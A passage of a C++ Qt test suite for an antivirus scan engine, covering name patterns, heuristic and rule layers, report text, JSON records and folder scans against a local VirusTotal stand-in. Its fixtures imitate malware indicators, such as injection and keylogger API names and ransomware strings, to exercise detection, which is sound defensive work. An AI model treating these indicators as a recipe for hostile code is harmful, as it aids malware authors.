// The scan engine end to end: real files in temporary folders, the user's folders under the
// test's own home, and VirusTotal played by a local stand-in with the key in a real keyring on a
// private session bus.
#include "HeldAnswers.h"
#include "LocalHttpServer.h"
#include "OtherUser.h"
#include "SparseFile.h"
#include "TestMain.h"
#include "TestPrinting.h"

#include "checks/model/VirusTotalKeyStore.h"
#include "engine/ScanEngine.h"
#include "engine/ScanReport.h"
#include "engine/VirusTotalService.h"
#include "platform/Console.h"
#include "platform/DirectoryListing.h"
#include "platform/SecretStore.h"

#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QThread>
#include <QtTest>

#include <atomic>
#include <cstring>
#include <filesystem>
#include <latch>
#include <thread>

#include <fcntl.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <unistd.h>

using Response = LocalHttpServer::Response;

Q_DECLARE_METATYPE(ThreatDetected)
Q_DECLARE_METATYPE(VirusTotalUse)

namespace {

const QString apiKey = QStringLiteral("vt-key-engine-71f0");
const QString reportPath = QStringLiteral("/api/v3/files/[0-9a-f]{64}");

// VirusTotal's report on a file: 3 of 70 engines.
Response maliciousReport()
{
    Response response = Response::json(
        200, R"({"data":{"attributes":{"last_analysis_stats":{"malicious":2,"suspicious":1,"undetected":60,"harmless":7}}}})");
    // A verdict always comes later than the local record, also on a fast machine.
    response.delayMs = 5;
    return response;
}

ThreatDetected finding(const QString& name, const QString& severity)
{
    return ThreatDetected{QStringLiteral("00000000-0000-0000-0000-000000000001"), name, severity,
                          QStringLiteral("about ") + name, QDateTime::currentDateTime()};
}

QStringList namesOf(const QList<ThreatDetected>& threats)
{
    QStringList names;
    for (const ThreatDetected& threat : threats)
        names << threat.name;
    return names;
}

QString twoDecimals(double seconds)
{
    return QString::asprintf("%.2f", seconds);
}

// The report's duration as printed, so a golden text can be compared byte for byte.
QString printedDuration(const QString& report)
{
    const QRegularExpressionMatch match = QRegularExpression(QStringLiteral("Duration: (\\d+\\.\\d\\d)s")).match(report);
    return match.captured(1);
}

// The lines a folder or full-system scan prints about its folders, in order.
QStringList folderLines(const QStringList& lines)
{
    static const QStringList prefixes{"🔍 [ScanEngine] Starting", "📂", "📁", "📋 [ScanEngine]", "⚠️ [ScanEngine] Directory",
                                      "❌ [ScanEngine] Error scanning", "✅ [ScanEngine] Directory", "📊"};
    QStringList kept;
    for (const QString& line : lines)
        for (const QString& prefix : prefixes)
            if (line.startsWith(prefix)) {
                kept << line;
                break;
            }
    return kept;
}

QStringList scannedLines(const QStringList& lines)
{
    QStringList kept = lines.filter(QRegularExpression(QStringLiteral("^  ✓ Scanned: ")));
    kept.sort();
    return kept;
}

void writeFile(const QString& path, const QByteArray& content = "plain words")
{
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    if (!file.open(QIODevice::WriteOnly) || file.write(content) != content.size())
        qFatal("cannot write fixture %s", qPrintable(path));
}

// An executable calling five injection APIs: the analyser rates it HIGH, so its findings show
// that the content layers read it.
QByteArray injectorContent()
{
    return "MZ" + QByteArray(80, ' ') + "VirtualAlloc WinExec ShellExecute GetProcAddress LoadLibrary";
}

// Writes a file under a name given as the file system's bytes.
void writeNativeFile(const QByteArray& path, const QByteArray& content)
{
    const int fd = ::open(path.constData(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0644);
    if (fd < 0 || ::write(fd, content.constData(), size_t(content.size())) != content.size() || ::close(fd) != 0)
        qFatal("cannot write fixture %s", path.constData());
}


// An entry that a scan cannot read, of the kind named: "fifo", "socket", "device link" (to
// /dev/zero), "dangling link", "link loop", "folder link", "folder", or "mode 000" (a file with
// content the analyser would flag, readable only by root).
bool makeUnreadEntry(const QString& folder, const QString& name, const QString& kind)
{
    const QString path = folder + '/' + name;
    const QByteArray native = QFile::encodeName(path);
    if (kind == "fifo")
        return ::mkfifo(native.constData(), 0600) == 0;
    if (kind == "socket") {
        sockaddr_un address {};
        address.sun_family = AF_UNIX;
        if (size_t(native.size()) >= sizeof(address.sun_path))
            return false;
        std::memcpy(address.sun_path, native.constData(), size_t(native.size()));
        const int fd = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
        const bool bound = fd >= 0 && ::bind(fd, reinterpret_cast<const sockaddr*>(&address), sizeof(address)) == 0;
        if (fd >= 0)
            ::close(fd);
        return bound;
    }
    if (kind == "device link")
        return QFile::link("/dev/zero", path);
    if (kind == "dangling link")
        return QFile::link(folder + "/gone-" + name, path);
    if (kind == "link loop")
        return QFile::link(path, path);
    if (kind == "folder link")
        return QDir().mkpath(folder + "/inside-" + name) && QFile::link(folder + "/inside-" + name, path);
    if (kind == "folder")
        return QDir().mkpath(path);
    writeFile(path, injectorContent());
    return ::chmod(native.constData(), 0) == 0;
}

} // namespace

class TestScanEngine : public QObject {
    Q_OBJECT

private slots:
    void init();
    void cleanup();

    void creationPrintsItsLine();
    void nameWordsMatchPatterns_data();
    void nameWordsMatchPatterns();
    void safeTypeFiles_data();
    void safeTypeFiles();
    void contentLayersBecomeFindings();
    void contentLayersPrintInScanOrder_data();
    void contentLayersPrintInScanOrder();
    void duplicatesKeepTheFirstOfEachName_data();
    void duplicatesKeepTheFirstOfEachName();

    void singleFileReport_data();
    void singleFileReport();
    void scannedReportsMatchTheExamples();
    void recordsRoundTripThroughJson();
    void jsonMissingARequiredKeyIsRefused_data();
    void jsonMissingARequiredKeyIsRefused();

    void entriesThatAreNoRegularFiles();
    void folderScan();
    void folderErrors_data();
    void folderErrors();
    void fullSystemScan();
    void fullSystemReportVirusTotalLine_data();
    void fullSystemReportVirusTotalLine();
    void fullSystemScanFindsLocalisedFolders();
    void parallelScanMatchesOneWorker();
    void cancelledScanStopsBetweenFiles_data();
    void cancelledScanStopsBetweenFiles();

    void hostileNamesReachTheContentLayers_data();
    void hostileNamesReachTheContentLayers();
    void unreadContentIsNeverReportedSimplyClean_data();
    void unreadContentIsNeverReportedSimplyClean();
    void folderScanCountsEveryUnreadEntry();
    void fileThatShrinksWhileReadIsNotScanned();
    void fullSystemReportCountsFilesNotScanned();
    void contentPastTheLimitIsNotRead();

    void automaticScansNeverUpload();
    void virusTotalVerdictArrivesAsMergedRecord();
    void failedLookUpLeavesTheLocalRecord();
    void nonRegularFileWithAKeyNeverBlocks();
    void pickedFileChangedBeforeItsUploadIsNotSent_data();
    void pickedFileChangedBeforeItsUploadIsNotSent();
    void verdictsReplaceRecordsOnlyWhileTheirFolderIsScanned();
    void overlappingScansEachGetTheirOwnFigures();
    void scanOfManyFilesWaitsForItsLookUps_data();
    void scanOfManyFilesWaitsForItsLookUps();

private:
    QString path(const QString& name) const { return m_files->filePath(name); }
    QString fixture(const QString& name, const QByteArray& content = "plain words");
    ScanResultData scan(const QString& name, VirusTotalUse virusTotal = VirusTotalUse::LookUpAndUpload);
    void useKey(bool stored);
    static QString home() { return testEnvironment().home(); }
    static void clearHome();
    QStringList lines() const { return m_console->lines(); }

    VirusTotalKeyStore m_keys{keyring()};
    std::unique_ptr<QTemporaryDir> m_files;
    std::unique_ptr<LocalHttpServer> m_server;
    std::unique_ptr<ScanEngine> m_engine;
    std::unique_ptr<VirusTotalService> m_virusTotal;
    std::unique_ptr<ConsoleCapture> m_console;
};

void TestScanEngine::init()
{
    m_files = std::make_unique<QTemporaryDir>();
    m_server = std::make_unique<LocalHttpServer>();
    m_server->route("GET", reportPath, maliciousReport());
    m_virusTotal = std::make_unique<VirusTotalService>(m_keys, m_server->url(QStringLiteral("/api/v3")), 10);
    useKey(false);
    m_console = std::make_unique<ConsoleCapture>();
    m_engine = std::make_unique<ScanEngine>(*m_virusTotal);
    clearHome();
}

void TestScanEngine::cleanup()
{
    // Look-ups still running are dropped with the service, before the engine they report to.
    m_virusTotal.reset();
    m_engine.reset();
    m_server.reset();
    m_console.reset();
}

void TestScanEngine::useKey(bool stored)
{
    QVERIFY(stored ? m_keys.storeKey(apiKey) : m_keys.removeKey());
}

void TestScanEngine::clearHome()
{
    // By the names' bytes, so that names that are not UTF-8 go too; links are removed, not followed.
    std::error_code error;
    for (const auto& entry : std::filesystem::directory_iterator(QFile::encodeName(home()).toStdString(), error))
        std::filesystem::remove_all(entry.path(), error);
    QFile::remove(testEnvironment().configHome() + QStringLiteral("/user-dirs.dirs"));
}

QString TestScanEngine::fixture(const QString& name, const QByteArray& content)
{
    writeFile(path(name), content);
    return path(name);
}

ScanResultData TestScanEngine::scan(const QString& name, VirusTotalUse virusTotal)
{
    return m_engine->scanFile(QUrl::fromLocalFile(path(name)), virusTotal);
}

void TestScanEngine::creationPrintsItsLine()
{
    QCOMPARE(lines().last(), QStringLiteral("✅ [ScanEngine] Initialized with smart multi-layer detection"));
    QVERIFY(!m_engine->isScanning());
    QCOMPARE(m_engine->lastResultMessage(), QString());
    QCOMPARE(ScanEngine::threatPatterns().size(), 12);
    QCOMPARE(ScanEngine::safeExtensions().size(), 29);
    QVERIFY(m_engine->useEnhancedDetection());
}

void TestScanEngine::nameWordsMatchPatterns_data()
{
    // Safe-type names, so that the name patterns are the only layer.
    QTest::addColumn<QString>("name");
    QTest::addColumn<QStringList>("findings");
    QTest::newRow("the word itself") << "virus.txt" << QStringList{"VIRUS"};
    QTest::newRow("upper case") << "VIRUS.TXT" << QStringList{"VIRUS"};
    QTest::newRow("inside a longer word") << "trojans.zip" << QStringList{};
    QTest::newRow("ends a longer word") << "antivirus.pdf" << QStringList{};
    QTest::newRow("underscore splits") << "my_virus.txt" << QStringList{"VIRUS"};
    QTest::newRow("hyphen splits") << "Trojan-Horse.md" << QStringList{"TROJAN"};
    QTest::newRow("table order, not name order") << "trojan_malware.txt" << QStringList{"MALWARE", "TROJAN"};
    QTest::newRow("a pattern counts once") << "virus virus (virus).txt" << QStringList{"VIRUS"};
    QTest::newRow("digits belong to the word") << "worm2.txt" << QStringList{};
    QTest::newRow("accented letter belongs to the word") << "wormé.txt" << QStringList{};
    QTest::newRow("combining mark belongs to the word") << "worm\u0301.txt" << QStringList{};
    QTest::newRow("other scripts split like letters") << "червь-worm.txt" << QStringList{"WORM"};
    QTest::newRow("emoji outside the basic plane splits") << "🦠virus🦠.txt" << QStringList{"VIRUS"};
    QTest::newRow("every pattern")
        << "malware trojan virus ransomware spyware adware worm backdoor rootkit botnet cryptolocker wannacry.zip"
        << QStringList{"MALWARE", "TROJAN", "VIRUS", "RANSOMWARE", "SPYWARE", "ADWARE", "WORM", "BACKDOOR",
                       "ROOTKIT", "BOTNET", "CRYPTOLOCKER", "WANNACRY"};
}

void TestScanEngine::nameWordsMatchPatterns()
{
    QFETCH(QString, name);
    QFETCH(QStringList, findings);
    const ScanResultData result = m_engine->scanFile(QUrl::fromLocalFile(fixture(name)), VirusTotalUse::Off);
    QCOMPARE(namesOf(result.threats), findings);
    for (const ThreatDetected& threat : result.threats) {
        QCOMPARE(threat.severity, QStringLiteral("HIGH"));
        QCOMPARE(threat.description, "Potential " + threat.name.toLower() + " detected in filename");
        QCOMPARE(threat.id.size(), 36);
        QVERIFY(threat.detectedAt.isValid());
    }
    QCOMPARE(result.status(), findings.isEmpty() ? QStringLiteral("CLEAN") : QStringLiteral("INFECTED"));
}

void TestScanEngine::safeTypeFiles_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QByteArray>("content");
    QTest::addColumn<bool>("safeType");
    QTest::addColumn<bool>("cleared");
    QByteArray random(4096, Qt::Uninitialized);
    QRandomGenerator(7).fillRange(reinterpret_cast<quint32*>(random.data()), random.size() / 4);
    // A packed-looking photo would rate HIGH in the analyser: a safe type never reaches it.
    QTest::newRow("extension compared lower-cased") << "Holiday.JPG" << random << true << true;
    QTest::newRow("safe type with a name finding") << "virus.txt" << QByteArray("x") << true << false;
    QTest::newRow("no extension") << "Holiday" << random << false << false;
    QTest::newRow("unsafe extension") << "Holiday.jpgx" << random << false << false;
}

void TestScanEngine::safeTypeFiles()
{
    QFETCH(QString, name);
    QFETCH(QByteArray, content);
    QFETCH(bool, safeType);
    QFETCH(bool, cleared);
    const ScanResultData result = m_engine->scanFile(QUrl::fromLocalFile(fixture(name, content)), VirusTotalUse::Off);
    const QStringList printed = lines();
    QCOMPARE(printed.contains("ℹ️ [ScanEngine] Clearing low-severity threats for safe file type: " + name), cleared);
    // The content layers announce themselves; a safe-type file is never read by them.
    const bool contentRead = printed.filter(QStringLiteral("[AdvancedAnalyzer]")).size() > 0
        && printed.filter(QStringLiteral("[RuleEngine] Matching")).size() > 0;
    QCOMPARE(contentRead, !safeType);
    QCOMPARE(result.resultMessage().contains(QStringLiteral("File Type: Safe (")), safeType);
    // Random bytes look packed to the analyser, which read the same bytes the scan opened.
    QCOMPARE(namesOf(result.threats).contains(QStringLiteral("PACKED_EXECUTABLE")), !safeType);
}

void TestScanEngine::contentLayersBecomeFindings()
{
    // Five suspicious API names in an executable: score 50, HIGH.
    const QByteArray tool = "MZ" + QByteArray(80, ' ') + "VirtualAlloc WinExec ShellExecute GetProcAddress LoadLibrary";
    const ScanResultData analysed = m_engine->scanFile(QUrl::fromLocalFile(fixture("tool.exe", tool)), VirusTotalUse::Off);
    const QStringList advanced{"MEMORY_INJECTION", "LEGACY_EXECUTION", "SHELL_COMMAND", "DYNAMIC_IMPORT",
                               "RUNTIME_LOADING", "MIME_TYPE_MISMATCH"};
    for (const QString& name : advanced) {
        const auto it = std::find_if(analysed.threats.cbegin(), analysed.threats.cend(),
                                     [&](const ThreatDetected& t) { return t.name == name; });
        QVERIFY2(it != analysed.threats.cend(), qPrintable(name));
        QCOMPARE(it->severity, QStringLiteral("HIGH"));
        QCOMPARE(it->description, "Advanced analysis detected: " + name);
    }
    QVERIFY(analysed.resultMessage().contains(QStringLiteral("ADVANCED")));

    // Five of six ransomware conditions: confidence 0.79, CRITICAL.
    const ScanResultData ransom = m_engine->scanFile(
        QUrl::fromLocalFile(fixture("decrypt_mass_file_encryption.locked", "BITCOIN WALLET")), VirusTotalUse::Off);
    const auto rule = std::find_if(ransom.threats.cbegin(), ransom.threats.cend(),
                                   [](const ThreatDetected& t) { return t.name == QLatin1String("Generic Ransomware"); });
    QVERIFY(rule != ransom.threats.cend());
    QCOMPARE(rule->severity, QStringLiteral("CRITICAL"));
    QCOMPARE(rule->description, QStringLiteral("Detects common ransomware indicators"));
    QVERIFY(ransom.resultMessage().contains(QStringLiteral("RULE_ENGINE")));
    QVERIFY(ransom.resultMessage().indexOf(QStringLiteral("🔴 CRITICAL:")) < ransom.resultMessage().indexOf(QStringLiteral("  • Generic Ransomware")));

    // Three of four spyware conditions stay below 0.7 and give no finding.
    const ScanResultData spy = m_engine->scanFile(
        QUrl::fromLocalFile(fixture("keylog.dat", "SetWindowsHookEx GetAsyncKeyState")), VirusTotalUse::Off);
    QVERIFY(!namesOf(spy.threats).contains(QStringLiteral("Spyware Trojan")));

    // The name layer's TROJAN comes first; the heuristics row of the same name is dropped, yet
    // the detection line still names both layers.
    const ScanResultData trojan = m_engine->scanFile(QUrl::fromLocalFile(fixture("trojan.dat")), VirusTotalUse::Off);
    QCOMPARE(namesOf(trojan.threats).count(QStringLiteral("TROJAN")), 1);
    QCOMPARE(trojan.threats.first().description, QStringLiteral("Potential trojan detected in filename"));
    QVERIFY(trojan.resultMessage().contains(QRegularExpression(QStringLiteral("Detection: PATTERN, HEURISTIC[,\\n]"))));
}

void TestScanEngine::contentLayersPrintInScanOrder_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QByteArray>("content"); // none: no file by that name
    QTest::addColumn<QStringList>("expected");
    const QString noKey = QStringLiteral("ℹ️ [ScanEngine] No VirusTotal API key - using smart multi-layer heuristics");
    const auto nothingByName = [](const QString& name) {
        return QStringList{"🔍 [HeuristicsDatabase] Checking file: " + name,
                           "✅ [HeuristicsDatabase] File passed all heuristic checks"};
    };
    const auto analysis = [](const QString& name, const QString& verdict) {
        return QStringList{"🔬 [AdvancedAnalyzer] Starting comprehensive threat analysis: " + name,
                           "🔬 [AdvancedAnalyzer] Analysis complete - Risk: " + verdict};
    };
    const auto rules = [](const QString& name) { return "🔍 [RuleEngine] Matching 10 rules against: " + name; };
    const QString exeRow = QStringLiteral("   - Rule #13: SUSPICIOUS_BEHAVIOR (Severity: MEDIUM)");
    QTest::newRow("executable") << "tool.exe" << injectorContent() << QStringList{
        "🔍 [HeuristicsDatabase] Checking file: tool.exe",
        "⚠\uFE0F  [HeuristicsDatabase] Found 1 matching threat rules", exeRow,
        "🔬 [AdvancedAnalyzer] Starting comprehensive threat analysis: tool.exe",
        "🔍 [BinaryAnalysis] PE executable detected",
        "🔬 [AdvancedAnalyzer] Analysis complete - Risk: HIGH (50.0/100)",
        rules("tool.exe"), noKey};
    QTest::newRow("whitelisted executable: no verdict line") << "WindowsUpdate.exe" << injectorContent() << QStringList{
        "🔍 [HeuristicsDatabase] Checking file: WindowsUpdate.exe",
        "⚠\uFE0F  [HeuristicsDatabase] Found 1 matching threat rules", exeRow,
        "🔬 [AdvancedAnalyzer] Starting comprehensive threat analysis: WindowsUpdate.exe",
        "🔍 [BinaryAnalysis] PE executable detected",
        rules("WindowsUpdate.exe"), noKey};
    QTest::newRow("unreadable") << "notes.bin" << QByteArray()
        << nothingByName("notes.bin") + analysis("notes.bin", "CLEAN (0.0/100)") + QStringList{rules("notes.bin"), noKey};
    QTest::newRow("a critical rule, repeated rows") << "decrypt_me.encrypted" << QByteArray("BITCOIN WALLET") << QStringList{
        "🔍 [HeuristicsDatabase] Checking file: decrypt_me.encrypted",
        "⚠\uFE0F  [HeuristicsDatabase] Found 5 matching threat rules",
        "   - Rule #106: ENCRYPTED_EXT (Severity: CRITICAL)",
        "   - Rule #933: ENCRYPTED_EXT_V4 (Severity: CRITICAL)",
        "   - Rule #940: ENCRYPT_EXT_V4 (Severity: CRITICAL)",
        "   - Rule #933: ENCRYPTED_EXT_V4 (Severity: CRITICAL)",
        "   - Rule #940: ENCRYPT_EXT_V4 (Severity: CRITICAL)",
        "🔬 [AdvancedAnalyzer] Starting comprehensive threat analysis: decrypt_me.encrypted",
        "🔬 [AdvancedAnalyzer] Analysis complete - Risk: LOW (13.0/100)",
        rules("decrypt_me.encrypted"),
        "⚠\uFE0F  [RuleEngine] 1 rules matched - CRITICAL PRIORITY", noKey};
    QTest::newRow("a low rule still reports HIGH") << "setup.pkg" << QByteArray("SetWindowsHookEx")
        << nothingByName("setup.pkg") + analysis("setup.pkg", "CLEAN (0.0/100)")
            + QStringList{rules("setup.pkg"), "⚠\uFE0F  [RuleEngine] 1 rules matched - HIGH PRIORITY", noKey};
    QTest::newRow("lower-case severity printed as it stands") << "marble_texture.bin" << QByteArray("plain words")
        << QStringList{"🔍 [HeuristicsDatabase] Checking file: marble_texture.bin",
                       "⚠\uFE0F  [HeuristicsDatabase] Found 2 matching threat rules",
                       "   - Rule #1083: MARBLE_FRAMEWORK (Severity: critical)",
                       "   - Rule #1083: MARBLE_FRAMEWORK (Severity: critical)"}
            + analysis("marble_texture.bin", "CLEAN (0.0/100)") + QStringList{rules("marble_texture.bin"), noKey};
    QTest::newRow("placeholders in a name stay as they are") << "%1 %2.dat" << QByteArray("plain words")
        << nothingByName("%1 %2.dat") + analysis("%1 %2.dat", "CLEAN (0.0/100)") + QStringList{rules("%1 %2.dat"), noKey};
}

// The content layers print nothing themselves: the scan prints what each found, in the order it
// asked them.
void TestScanEngine::contentLayersPrintInScanOrder()
{
    QFETCH(QString, name);
    QFETCH(QByteArray, content);
    QFETCH(QStringList, expected);
    if (!content.isNull())
        fixture(name, content);
    m_console->clear();
    scan(name, VirusTotalUse::Off);
    QCOMPARE(lines(), expected);
}

void TestScanEngine::duplicatesKeepTheFirstOfEachName_data()
{
    QTest::addColumn<QStringList>("names");
    QTest::addColumn<QStringList>("kept");
    QTest::newRow("none") << QStringList{} << QStringList{};
    QTest::newRow("distinct") << QStringList{"A", "B"} << QStringList{"A", "B"};
    QTest::newRow("case-insensitive, first wins") << QStringList{"TROJAN", "b", "Trojan", "B", "trojan"}
                                                  << QStringList{"TROJAN", "b"};
    QTest::newRow("order kept") << QStringList{"z", "a", "Z", "m"} << QStringList{"z", "a", "m"};
}

void TestScanEngine::duplicatesKeepTheFirstOfEachName()
{
    QFETCH(QStringList, names);
    QFETCH(QStringList, kept);
    QList<ThreatDetected> threats;
    for (const QString& name : names)
        threats << finding(name, QString::number(threats.size()));
    const QList<ThreatDetected> result = ScanEngine::removeDuplicateThreats(threats);
    QCOMPARE(namesOf(result), kept);
    // The survivors are the first findings themselves.
    for (const ThreatDetected& threat : result)
        QCOMPARE(threat.severity, QString::number(names.indexOf(threat.name)));
}

void TestScanEngine::singleFileReport_data()
{
    QTest::addColumn<QString>("fileName");
    QTest::addColumn<QList<ThreatDetected>>("findings");
    QTest::addColumn<QStringList>("layers");
    QTest::addColumn<bool>("keyStored");
    QTest::addColumn<bool>("withVerdict");
    QTest::addColumn<double>("duration");
    QTest::addColumn<QString>("expected");

    QTest::newRow("infected safe type")
        << "virus.txt" << QList<ThreatDetected>{finding("VIRUS", "HIGH")} << QStringList{"PATTERN"} << false << false
        << 0.004
        << "File: virus.txt\nStatus: INFECTED\nFile Type: Safe (TXT)\nDetection: PATTERN\nThreats: 1\n"
           "VirusTotal: Not configured\nDuration: 0.00s\n\nThreats Found:\n\n🟠 HIGH:\n  • VIRUS\n";
    QTest::newRow("clean safe type")
        << "notes.md" << QList<ThreatDetected>{} << QStringList{} << false << false << 0.0
        << "File: notes.md\nStatus: CLEAN\nFile Type: Safe (MD)\nThreats: 0\nVirusTotal: Not configured\n"
           "Duration: 0.00s\n\n✅ No threats detected";
    QTest::newRow("groups in severity order, unknown severity counted only")
        << "sample.bin"
        << QList<ThreatDetected>{finding("A", "CRITICAL"), finding("B", "LOW"), finding("C", "HIGH"),
                                 finding("D", "MEDIUM"), finding("E", "critical"), finding("F", "CRITICAL")}
        << QStringList{"PATTERN", "HEURISTIC", "HEURISTIC", "ADVANCED", "RULE_ENGINE", "PATTERN", "ADVANCED",
                       "RULE_ENGINE", "HEURISTIC", "PATTERN"}
        << false << false << 1.5
        << "File: sample.bin\nStatus: INFECTED\nDetection: PATTERN, HEURISTIC, ADVANCED, RULE_ENGINE\nThreats: 6\n"
           "VirusTotal: Not configured\nDuration: 1.50s\n\nThreats Found:\n"
           "\n🔴 CRITICAL:\n  • A\n  • F\n\n🟠 HIGH:\n  • C\n\n🟡 MEDIUM:\n  • D\n\n🟢 LOW:\n  • B\n";
    QTest::newRow("upper-cased safe extension, key stored, no look-up")
        << "Report.Pdf" << QList<ThreatDetected>{} << QStringList{} << true << false << 12.345
        << "File: Report.Pdf\nStatus: CLEAN\nFile Type: Safe (PDF)\nThreats: 0\nVirusTotal: Scan Complete\n"
           "Duration: 12.35s\n\n✅ No threats detected";
    QTest::newRow("merged verdict")
        << "virus.txt" << QList<ThreatDetected>{finding("VIRUS", "HIGH")} << QStringList{"PATTERN"} << true << true
        << 0.25
        << "File: virus.txt\nStatus: INFECTED\nFile Type: Safe (TXT)\nDetection: PATTERN\nThreats: 1\n"
           "VirusTotal: 3/70 engines detected threats\nVT Status: Malicious\nDuration: 0.25s\n\nThreats Found:\n"
           "\n🟠 HIGH:\n  • VIRUS\n";
    QTest::newRow("a layer of another name")
        << "sample.bin" << QList<ThreatDetected>{finding("A", "HIGH")} << QStringList{"PATTERN", "CUSTOM", "PATTERN"}
        << false << false << 0.0
        << "File: sample.bin\nStatus: INFECTED\nDetection: PATTERN, CUSTOM\nThreats: 1\nVirusTotal: Not configured\n"
           "Duration: 0.00s\n\nThreats Found:\n\n🟠 HIGH:\n  • A\n";
    QTest::newRow("findings without layers, file name kept as given")
        << "  odd name .exe" << QList<ThreatDetected>{finding("X", "HIGH")} << QStringList{} << false << false << 0.0
        << "File:   odd name .exe\nStatus: INFECTED\nThreats: 1\nVirusTotal: Not configured\nDuration: 0.00s\n\n"
           "Threats Found:\n\n🟠 HIGH:\n  • X\n";
}

void TestScanEngine::singleFileReport()
{
    QFETCH(QString, fileName);
    QFETCH(QList<ThreatDetected>, findings);
    QFETCH(QStringList, layers);
    QFETCH(bool, keyStored);
    QFETCH(bool, withVerdict);
    QFETCH(double, duration);
    QFETCH(QString, expected);
    useKey(keyStored);
    std::optional<VirusTotalResult> verdict;
    if (withVerdict)
        verdict = VirusTotalResult{3, 70, QStringLiteral("Malicious"), 2, 1};
    const QString status = findings.isEmpty() ? QStringLiteral("CLEAN") : QStringLiteral("INFECTED");
    const ScanResultData record = m_engine->makeScanResult(QUrl::fromLocalFile(path(fileName)), fileName, findings,
                                                           duration, status, layers, verdict);
    QCOMPARE(record.resultMessage(), expected);
    QCOMPARE(m_engine->lastResultMessage(), expected);
    QCOMPARE(record.id.size(), 36);
    QCOMPARE(record.threatCount, findings.size());
    QCOMPARE(record.threats, findings);
    QCOMPARE(record.filePath(), path(fileName));
    QCOMPARE(record.virusTotalStatus.has_value(), withVerdict);
    if (withVerdict) {
        QCOMPARE(*record.virusTotalDetections(), 3);
        QCOMPARE(*record.virusTotalTotalEngines(), 70);
    }
    // A given id is kept.
    const ScanResultData same = m_engine->makeScanResult(QUrl::fromLocalFile(path(fileName)), fileName, findings,
                                                         duration, status, layers, verdict, record.id);
    QCOMPARE(same.id, record.id);
}

void TestScanEngine::scannedReportsMatchTheExamples()
{
    const ScanResultData virus = scan(QFileInfo(fixture("virus.txt")).fileName());
    QCOMPARE(virus.resultMessage(),
             "File: virus.txt\nStatus: INFECTED\nFile Type: Safe (TXT)\nDetection: PATTERN\nThreats: 1\n"
             "VirusTotal: Not configured\nDuration: "
                 + twoDecimals(virus.duration)
                 + "s\n\nThreats Found:\n\n🟠 HIGH:\n  • VIRUS\n");
    QCOMPARE(virus.resultMessage().split('\n').size(), 13); // twelve lines and the final line feed
    QCOMPARE(virus.fileName, QStringLiteral("virus.txt"));
    QCOMPARE(virus.threatCount, 1);

    const ScanResultData notes = scan(QFileInfo(fixture("notes.md")).fileName());
    QCOMPARE(notes.resultMessage(), "File: notes.md\nStatus: CLEAN\nFile Type: Safe (MD)\nThreats: 0\n"
                                  "VirusTotal: Not configured\nDuration: "
                                      + twoDecimals(notes.duration) + "s\n\n✅ No threats detected");
    QCOMPARE(m_engine->lastResultMessage(), notes.resultMessage());
    QVERIFY(lines().contains("ℹ️ [ScanEngine] No VirusTotal API key - using smart multi-layer heuristics"));
}

void TestScanEngine::recordsRoundTripThroughJson()
{
    useKey(false);
    ScanResultData local = scan(QFileInfo(fixture("trojan_malware.txt")).fileName());
    ScanResultData merged = local;
    merged.setVirusTotalFigures(3, 70);
    merged.virusTotalStatus = QStringLiteral("Malicious");
    for (const ScanResultData& record : {local, merged}) {
        const QJsonObject json = record.toJson();
        QCOMPARE(json.value("threats").toArray().size(), 2);
        QCOMPARE(json.value("threats").toArray().first().toObject().keys(),
                 (QStringList{"description", "detectedAt", "id", "name", "severity"}));
        QCOMPARE(json.contains("virusTotalStatus"), record.virusTotalStatus.has_value());
        QCOMPARE(json.contains("virusTotalDetections"), record.virusTotalDetections().has_value());
        const std::optional<ScanResultData> decoded = ScanResultData::fromJson(json);
        QVERIFY(decoded);
        QCOMPARE(*decoded, record);
    }
}

void TestScanEngine::jsonMissingARequiredKeyIsRefused_data()
{
    QTest::addColumn<QString>("key");
    for (const char* key : {"id", "fileName", "filePath", "threatCount", "threats", "scanTime", "duration", "status",
                            "resultMessage"})
        QTest::newRow(key) << QString::fromLatin1(key);
}

void TestScanEngine::jsonMissingARequiredKeyIsRefused()
{
    QFETCH(QString, key);
    const QJsonObject json = scan(QFileInfo(fixture("virus.txt")).fileName()).toJson();
    QJsonObject without = json;
    without.remove(key);
    QVERIFY(!ScanResultData::fromJson(without));
    // A finding missing a key makes the record unreadable too.
    QJsonObject brokenThreat = json;
    QJsonArray threats = json.value("threats").toArray();
    QJsonObject threat = threats.first().toObject();
    threat.remove("severity");
    threats[0] = threat;
    brokenThreat.insert("threats", threats);
    QVERIFY(!ScanResultData::fromJson(brokenThreat));
    QVERIFY(!ThreatDetected::fromJson(threat));
}

void TestScanEngine::entriesThatAreNoRegularFiles()
{
    QVERIFY(QDir(m_files->path()).mkdir("box"));
    const QString box = path("box");
    QCOMPARE(::mkfifo(QFile::encodeName(box + "/virus_pipe").constData(), 0600), 0);
    QVERIFY(QFile::link(box + "/gone.exe", box + "/worm-link"));
    writeFile(box + "/notes.md");
    const ScanOutcome outcome = m_engine->scanDirectory(box, VirusTotalUse::Off);
    QCOMPARE(outcome.filesScanned, 3);
    QHash<QString, ScanResultData> byName;
    for (const ScanResultData& record : outcome.results)
        byName.insert(record.fileName, record);
    // Judged by name alone; nothing waited on the FIFO.
    QCOMPARE(namesOf(byName.value("virus_pipe").threats).first(), QStringLiteral("VIRUS"));
    QCOMPARE(namesOf(byName.value("worm-link").threats).first(), QStringLiteral("WORM"));
    QCOMPARE(byName.value("notes.md").status(), QStringLiteral("CLEAN"));
}

void TestScanEngine::folderScan()
{
    const QString folder = path("folder");
    writeFile(folder + "/virus.txt");
    writeFile(folder + "/notes.md");
    writeFile(folder + "/.hidden.md");
    writeFile(folder + "/inner/worm.txt");
    QVERIFY(QFile::link(path("folder/inner"), folder + "/link-to-inner"));
    const ScanOutcome outcome = m_engine->scanDirectory(folder, VirusTotalUse::Off);

    QCOMPARE(folderLines(lines()), (QStringList{"📁 [ScanEngine] Scanning directory: " + folder,
                                                "📋 [ScanEngine] Found 5 items in directory",
                                                "✅ [ScanEngine] Directory scan complete: 3 files scanned"}));
